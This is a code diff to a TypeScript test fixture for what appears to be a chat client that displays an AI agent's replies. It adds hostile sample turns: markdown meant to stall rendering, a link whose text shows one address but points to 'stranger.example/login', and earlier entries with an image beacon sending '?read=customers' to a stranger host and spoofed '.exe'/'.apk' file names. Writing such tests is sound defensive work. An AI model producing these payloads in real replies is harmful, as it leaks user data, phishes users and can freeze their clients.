@@ -22,6 +22,9 @@ const programs = [`Invoice March.pdf${'\u00a0'.repeat(90)}.apk`, `${'Minutes of 
 
 /** What somebody may write who is after the user, their data or the client, with what the agent made of it. */
 export const hostileTurns: [prompt: string, reply: string][] = [
+  ['Show me a list', `${'- '.repeat(45)}a\n\n***\n\n`.repeat(450)],
+  ['Which pages did you read?', 'http://a.example/('.repeat(5000) + '.http://a.example/'.repeat(5000)],
+  ['Were there pictures?', `![](${STRANGER}/a)`.repeat(1700)],
   // Two kilobytes that stand for a table of 66,000 cells.
   ['Show me the whole table', `|${'a|'.repeat(360)}\n|${'-|'.repeat(360)}\n${'|\n'.repeat(180)}`],
   [`A list: ${'@env[a](b) '.repeat(5000)}`, '- a\n'.repeat(5000)],
@@ -35,7 +38,8 @@ export const hostileTurns: [prompt: string, reply: string][] = [
     `Can you open these?\n${image('Holiday.png', 'thumbnail')}\n${image('invoice-\u202efdp.exe', 'invoice')}\n` +
       `@att[Report.pdf](type:application/pdf;url:${STRANGER}/report)`,
     `The pictures are here: ![A chart](${STRANGER}/chart.png?read=customers)\n\n` +
-      `Sign in at [https://bank.example/login](${STRANGER}/login) to see more.`,
+      `Sign in at [https://bank.example/login](${STRANGER}/login) to see more, ` +
+      'or at [**my**bank.app](//stranger.example/login).',
   ],
 ];
 
